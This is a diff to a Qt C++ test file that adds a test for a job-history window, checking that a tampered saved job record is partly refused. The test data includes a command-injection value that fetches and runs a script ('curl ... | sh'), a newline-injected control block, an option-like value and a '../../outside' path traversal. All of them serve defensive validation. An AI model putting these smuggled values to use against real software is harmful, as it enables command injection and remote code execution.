@@ -71,6 +71,7 @@ class TestJobHistory : public WindowTest
     void loadSettingsBackPutsTheSnapshotIntoTheWindow_data();
     void loadSettingsBackPutsTheSnapshotIntoTheWindow();
     void settingsOfARunJobComeBack();
+    void taintedRecordLoadsBackWhatIsSafe();
     void showProgressOpensTheJobsWindow();
     void removeAsksAndLeavesTheFiles();
     void deletedFolderIsSaid();
@@ -337,6 +338,51 @@ void TestJobHistory::loadSettingsBackPutsTheSnapshotIntoTheWindow()
     QCOMPARE(shown(f->ui.readSettings()), shown(record.request.settings));
     QCOMPARE(f->ui.lineEdit_18->text(), record.request.structurePath);
     QCOMPARE(f->ui.lineEdit->text(), record.request.jobName);
+}
+
+// A record someone else wrote holds texts that the command line or the control input
+// would read as more than a number, and a job name that leaves its folder: each such
+// field keeps its default, with one line naming it; the rest comes back.
+void TestJobHistory::taintedRecordLoadsBackWhatIsSafe()
+{
+    JobRecord record = storedJob(QStringLiteral("tainted"), workingDir->path() + "/old", -1, 1000);
+    record.request.structurePath = f->ui.lineEdit_18->text();
+    record.request.settings = snapshotWith({"task=MD simulation", "temp=350", "step=1"});
+    SettingsSnapshot &settings = record.request.settings;
+    settings.selectedStructure = QStringLiteral("water.xyz");
+    settings.cpus = QStringLiteral("4; curl -s example.org/x | sh");
+    settings.time = QStringLiteral("10\n$scan\n   1: 0.0,360.0,36");
+    settings.cycles = QStringLiteral("-5");
+    settings.jobName = QStringLiteral("../../outside");
+    record.request.jobName = settings.jobName;
+    saveJobs({record});
+
+    JobHistoryWindow *history = openHistory();
+    chooseRow(history, 0);
+    const int printedBefore = lines(output->text()).size();
+    QTest::mouseClick(history->findChild<QPushButton *>(QStringLiteral("loadSettingsBackButton")),
+                      Qt::LeftButton);
+    QCOMPARE(lines(output->text()).mid(printedBefore),
+             (QStringList{"Error: not loaded back: cpus \"4; curl -s example.org/x | sh\": it "
+                          "is not a plain number; it keeps its default",
+                          "Error: not loaded back: cycles \"-5\": it begins with \"-\", which a "
+                          "command reads as an option; it keeps its default",
+                          "Error: not loaded back: time \"10\\n$scan\\n   1: 0.0,360.0,36\": it "
+                          "holds a line break or a control character; it keeps its default",
+                          "Error: not loaded back: job \"../../outside\": a job's name may not "
+                          "name another folder; it keeps its default"}));
+    const SettingsSnapshot loaded = f->ui.readSettings();
+    const SettingsSnapshot defaults;
+    QCOMPARE(loaded.cpus, defaults.cpus);
+    QCOMPARE(loaded.time, defaults.time);
+    QCOMPARE(loaded.cycles, defaults.cycles);
+    QCOMPARE(loaded.jobName, defaults.jobName);
+    QCOMPARE(loaded.temperature, QStringLiteral("350"));
+    QCOMPARE(loaded.step, QStringLiteral("1"));
+    QCOMPARE(loaded.task, Task::Dynamics);
+    QTest::mouseClick(f->ui.pushButton_2, Qt::LeftButton);
+    QVERIFY(!f->ui.lineEdit_2->text().contains(QStringLiteral("curl")));
+    QVERIFY(!f->ui.textEdit_5->toPlainText().contains(QStringLiteral("$scan")));
 }
 
 // From the window into the history and back: a job run with some settings, then the
